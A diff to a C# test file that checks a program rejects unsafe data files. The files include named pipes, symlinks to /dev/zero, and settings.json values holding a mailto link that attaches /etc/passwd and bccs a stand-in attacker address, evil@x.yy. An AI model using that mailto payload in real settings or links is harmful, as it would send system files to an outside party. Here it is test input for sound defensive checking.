@@ -34,6 +34,37 @@ public sealed class ProgramTests : IDisposable
         Assert.Contains(expected, Assert.Single(complaint.Trim().Split('\n')));
     }
 
+    /// <summary>What is put in the data folder; "pipe" and "link to a device" stand for those, anything else is the text.</summary>
+    [Theory]
+    [InlineData("settings.json", """{"storePage": "mailto:a@b.cc?attach=/etc/passwd&bcc=evil@x.yy"}""", "storePage")]
+    [InlineData("settings.json", """{"webSite": "mailto:a@b.cc?attach=/etc/passwd&bcc=evil@x.yy"}""", "webSite")]
+    [InlineData("settings.json", "pipe", "not a regular file")]
+    [InlineData("settings.json", "link to a device", "not a regular file")]
+    [InlineData("instance.lock", "pipe", "not a regular file")]
+    [InlineData("stored.json", "pipe", null)]
+    [InlineData("stored.json", "link to a device", null)]
+    [InlineData("reminder.json", "pipe", null)]
+    public void A_data_file_that_cannot_work_ends_the_start_at_once_or_is_set_aside(string name, string content, string? refusal)
+    {
+        if (!OperatingSystem.IsLinux()) return;
+        string path = Path.Combine(data.FullName, name);
+        if (content == "pipe") Process.Start("mkfifo", path).WaitForExit();
+        else if (content == "link to a device") File.CreateSymbolicLink(path, "/dev/zero");
+        else File.WriteAllText(path, content);
+
+        var (exit, _, complaint) = Run("Playtest", ["run", "-", "--data", data.FullName], "until scene DashBoard");
+        if (refusal is null)
+        {
+            Assert.Equal(0, exit);
+            Assert.True(Path.Exists(path + ".damaged"));
+        }
+        else
+        {
+            Assert.Equal(2, exit);
+            Assert.Contains(refusal, Assert.Single(complaint.Trim().Split('\n')));
+        }
+    }
+
     [Theory]
     [InlineData("until scene DashBoard\nclick Statistics", 0)]
     [InlineData("until scene DashBoard\nclick Statistics\nclick Bonce", 1)]
@@ -76,8 +107,12 @@ public sealed class ProgramTests : IDisposable
         process.StandardInput.Write(input);
         process.StandardInput.Close();
         var complaint = process.StandardError.ReadToEndAsync();
-        string output = process.StandardOutput.ReadToEnd();
-        process.WaitForExit();
-        return (process.ExitCode, output, complaint.GetAwaiter().GetResult());
+        var output = process.StandardOutput.ReadToEndAsync();
+        if (!process.WaitForExit(TimeSpan.FromMinutes(2)))
+        {
+            process.Kill(entireProcessTree: true);
+            Assert.Fail($"{program} {string.Join(' ', arguments)} never ended.");
+        }
+        return (process.ExitCode, output.GetAwaiter().GetResult(), complaint.GetAwaiter().GetResult());
     }
 }
